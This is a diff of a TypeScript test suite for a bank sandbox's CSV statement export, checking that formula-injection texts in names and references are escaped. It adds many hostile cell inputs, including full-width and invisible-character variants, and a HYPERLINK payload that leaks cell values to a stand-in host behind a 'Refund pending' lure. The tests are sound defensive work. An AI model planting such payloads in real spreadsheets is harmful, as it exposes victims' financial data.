@@ -29,18 +29,45 @@ const HEADER = [
   "Counterparty",
 ];
 
+const LINK = '=HYPERLINK("http://x/?leak="&I3&"-"&J3;"Refund pending: click")';
+
 // Texts a spreadsheet would run as formulas, each as the beneficiary's name or as the
-// reference, and the cell it must arrive as. The bank trims names, so the tab and the
-// carriage return lead the reference instead.
-const HOSTILE: [where: "name" | "reference", text: string, cell: string][] = [
-  ["name", '=HYPERLINK("http://x","y")', `'=HYPERLINK("http://x","y")`],
-  ["name", "+1", "'+1"],
-  ["name", "@SUM(A1:A9)", "'@SUM(A1:A9)"],
-  ["name", "-2", "'-2"],
-  ["reference", "\tcmd", "'\tcmd"],
-  ["reference", "\rcmd", "'\rcmd"],
+// reference, and the cell it must arrive as: judged by the first character a spreadsheet does
+// not skip, in ASCII or full width. The bank trims names, so what leads with white space is a
+// reference. The bank refuses control characters now, so texts holding them are "stored":
+// written into the booking's row as a sandbox before that refusal kept them.
+const HOSTILE: [where: "name" | "reference", text: string, cell: string, how: "booked" | "stored"][] = [
+  ["name", '=HYPERLINK("http://x","y")', `'=HYPERLINK("http://x","y")`, "booked"],
+  ["name", "+1", "'+1", "booked"],
+  ["name", "@SUM(A1:A9)", "'@SUM(A1:A9)", "booked"],
+  ["name", "-2", "'-2", "booked"],
+  ["name", '＝HYPERLINK("http://x","y")', '\'＝HYPERLINK("http://x","y")', "booked"],
+  ["name", "＋1", "'＋1", "booked"],
+  ["name", "－2", "'－2", "booked"],
+  ["name", "＠SUM(A1:A9)", "'＠SUM(A1:A9)", "booked"],
+  ["reference", "   =1+1", "'   =1+1", "booked"],
+  ["reference", "\u00a0+1", "'\u00a0+1", "booked"],
+  ["reference", "\u200b=1+1", "'\u200b=1+1", "booked"],
+  ["reference", "\ufeff@SUM(A1:A9)", "'\ufeff@SUM(A1:A9)", "booked"],
+  ["reference", "\u200d\u3000＝1+1", "'\u200d\u3000＝1+1", "booked"],
+  ["reference", " Rent = 1+1", " Rent = 1+1", "booked"],
+  ["reference", `\u0000${LINK}`, `'\u0000${LINK}`, "stored"],
+  ["reference", "\u0001\u007f\u0085-1", "'\u0001\u007f\u0085-1", "stored"],
+  ["reference", "\t=1+1", "'\t=1+1", "stored"],
+  ["reference", "\r\n@SUM(A1:A9)", "'\r\n@SUM(A1:A9)", "stored"],
+  ["name", "\u0000\u200b＋1", "'\u0000\u200b＋1", "stored"],
+  ["reference", "\tcmd", "'\tcmd", "stored"],
+  ["reference", "\rcmd", "'\rcmd", "stored"],
 ];
-// Quotes, commas and line breaks of every kind in a cell, and a script other than Latin.
+// A title names invisible characters by their code, so a failure says which one it was.
+const shown = (text: string) =>
+  JSON.stringify(text).replace(
+    /[^\P{Cc}\n\r\t]|\p{Cf}|[^\P{Zs} ]/gu,
+    (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`,
+  );
+
+// Quotes, commas and line breaks of every kind in a cell, and a script other than Latin; the
+// bank no longer takes line breaks in the details, so they are stored as an older one kept them.
 const AWKWARD_DETAILS = 'Rent, "March"\nline two\rline three\r\nend · 三月房租';
 
 const external = (extra: Partial<SubmitArgs>): SubmitArgs => ({
@@ -65,6 +92,14 @@ async function book(args: SubmitArgs, when: number, who = payer): Promise<string
   return (reply.data as { refer_no: string }).refer_no;
 }
 
+const COLUMN = { name: "to_name", reference: "recipient_reference", details: "other_payment_details" };
+
+/** Books with a harmless text, then writes `text` into the booking's row, as stored before. */
+async function bookStored(args: SubmitArgs, when: number, where: keyof typeof COLUMN, text: string) {
+  const referNo = await book({ ...args, [where]: "stored" }, when);
+  sandbox.db.prepare(`UPDATE transactions SET ${COLUMN[where]} = ? WHERE refer_no = ?`).run(text, referNo);
+}
+
 beforeAll(async () => {
   sandbox = await startSandbox({ port: 0, now: () => clock });
   // Opened in January: USD with money, EUR empty until February's exchange.
@@ -72,9 +107,14 @@ beforeAll(async () => {
   friend = await fundedCustomer(sandbox, "csv-friend@example.com", { USD: "300.00" });
   await book(external({ amount: "11.00", reference: "January" }), at(1, 25));
 
-  for (const [i, [where, text]] of HOSTILE.entries())
-    await book(external({ amount: `${20 + i}.00`, [where]: text }), at(2, 2 + i));
-  await book(external({ amount: "1234.56", details: AWKWARD_DETAILS, reference: "Rent" }), at(2, 10));
+  for (const [i, [where, text, , how]] of HOSTILE.entries()) {
+    const args = external({ amount: `${20 + i}.00`, [where]: text });
+    // Two a day from the 2nd of February, oldest first.
+    const when = at(2, 2 + Math.floor(i / 2), 9 + (i % 2));
+    if (how === "booked") await book(args, when);
+    else await bookStored(args, when, where, text);
+  }
+  await bookStored(external({ amount: "1234.56", reference: "Rent" }), at(2, 15), "details", AWKWARD_DETAILS);
   await book(
     {
       type: "currency-exchange",
@@ -82,7 +122,7 @@ beforeAll(async () => {
       amount: "100.00",
       toAccountId: payer.accounts.EUR.id,
     },
-    at(2, 12),
+    at(2, 16),
   );
   await book(
     {
@@ -94,7 +134,7 @@ beforeAll(async () => {
       details: "",
       reference: "Dinner 晚餐",
     },
-    at(2, 14),
+    at(2, 17),
     friend,
   );
   await book(external({ amount: "12.00", reference: "March" }), at(3, 2));
@@ -165,8 +205,11 @@ async function history(token: string): Promise<Map<string, HistoryItem>> {
   return new Map((reply.data as HistoryItem[]).map((t) => [t.refer_no, t]));
 }
 
-// A cell the bank wrote from a customer's words, as the spreadsheet must show it.
-const asText = (text: string) => (/^[=+\-@\t\r]/.test(text) ? `'${text}` : text);
+// A cell the bank wrote from a customer's words, as the spreadsheet must show it: escaped when
+// it begins with a tab or a carriage return, or when its first character that is not a control,
+// white space or invisible is a formula's.
+const asText = (text: string) =>
+  /^[\t\r]|^[\p{Cc}\p{Cf}\s]*[=+\-@＝＋－＠]/u.test(text) ? `'${text}` : text;
 
 describe("the CSV statement of a month", () => {
   it("has one row per ledger entry of the month, as the ledger books it and the history names it", async () => {
@@ -176,9 +219,9 @@ describe("the CSV statement of a month", () => {
     expect(header).toEqual(HEADER);
 
     const entries = ledger(payer.email, at(2, 1, 0), at(3, 1, 0));
-    // Six hostile transfers, the rent and the exchange each with a fee, the exchange's credit
+    // The hostile transfers, the rent and the exchange each with a fee, the exchange's credit
     // in EUR and the friend's payment: nothing from January or March, nothing of the friend's.
-    expect(entries).toHaveLength(8 * 2 + 2);
+    expect(entries).toHaveLength((HOSTILE.length + 2) * 2 + 2);
     expect(rows.map((r) => [r[1], r[5], r[6], r[7], r[8]])).toEqual(
       entries.map((e) => [
         e.refer_no,
@@ -261,13 +304,15 @@ describe("the CSV statement of a month", () => {
     expect(rent?.[4]).toBe(`Rent · ${AWKWARD_DETAILS}`);
   });
 
-  it.each(HOSTILE)("takes a %s beginning %j as text", async (where, _text, cell) => {
+  it.each(
+    HOSTILE.map(([where, text, cell, how], i) => [where, shown(text), shown(cell), how, cell, i] as const),
+  )("takes a %s beginning %s as %s (%s)", async (where, _text, _cell, _how, cell, i) => {
     const rows = rowsOf((await statementCsv(payer.token, "all", "2026", "02")).bytes).slice(1);
     const column = where === "name" ? 9 : 4;
     const row = rows.find((r) => r[column] === cell && r[2] === "External Transfer");
     expect(row, `no row with ${JSON.stringify(cell)}`).toBeDefined();
     // The amounts beside it stay numbers.
-    expect(row![5]).toMatch(/^2\d\.00$/);
+    expect(row![5]).toBe(`${20 + i}.00`);
   });
 
   it("of a month without entries is the header alone", async () => {
